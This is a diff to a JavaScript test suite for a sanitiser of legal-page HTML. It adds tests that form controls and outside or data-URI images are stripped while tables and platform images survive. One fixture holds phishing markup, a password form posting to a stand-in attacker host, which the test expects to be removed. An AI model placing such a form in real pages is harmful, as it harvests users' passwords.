@@ -1,3 +1,4 @@
+import { settings } from '../../app/settings';
 import { sanitizeLegalHtml } from './sanitizeLegalHtml';
 
 /** The sanitised text parsed back, for looking at what survived. */
@@ -37,14 +38,39 @@ describe('sanitizeLegalHtml', () => {
     expect(box.textContent).toContain('Terms');
   });
 
-  it('keeps the formatting of the text', () => {
+  it.each([
+    [
+      'a phishing form',
+      '<form action="https://evil.test/steal"><label>Password</label><input type="password"><button>Confirm</button></form>',
+    ],
+    ['a lone control', '<input name="pin"><button>Send</button>'],
+    ['a drop-down', '<select><option>Yes</option></select>'],
+    ['a text box', '<textarea>Type your password</textarea>'],
+  ])('draws nothing of %s', (_, html) => {
+    const box = parsed(`<p>Terms</p>${html}`);
+    expect(box.querySelector('form, input, button, select, textarea, label')).toBeNull();
+    expect(box.textContent).toBe('Terms');
+  });
+
+  it("keeps the formatting of the text, its tables and the platform's images", () => {
+    const logo = `${settings.restBase}/uploads/logo.png`;
     const html =
-      '<h2>Terms</h2><p>Read <strong>this</strong>:</p><ul><li>one</li></ul><img src="logo.png" alt="logo">';
+      `<h2>Terms</h2><p>Read <strong>this</strong>:</p><ul><li>one</li></ul>` +
+      `<table><tr><th>Data</th><td>kept 30 days</td></tr></table><img src="${logo}" alt="logo">`;
     const box = parsed(html);
     expect(box.querySelector('h2')?.textContent).toBe('Terms');
     expect(box.querySelector('p strong')?.textContent).toBe('this');
     expect(box.querySelectorAll('li')).toHaveLength(1);
-    expect(box.querySelector('img')?.getAttribute('src')).toBe('logo.png');
+    expect(box.querySelector('table td')?.textContent).toBe('kept 30 days');
+    expect(box.querySelector('img')?.getAttribute('src')).toBe(logo);
+  });
+
+  it.each([
+    ['an outside host', 'https://tracker.example.test/pixel.gif'],
+    ['a relative address', 'logo.png'],
+    ['a data address', 'data:image/gif;base64,R0lGODlhAQABAAAAACw='],
+  ])('drops an image from %s', (_, src) => {
+    expect(parsed(`<p>Terms</p><img src="${src}">`).querySelector('img')).toBeNull();
   });
 
   it.each(['https://example.test/privacy', 'mailto:privacy@example.test'])(
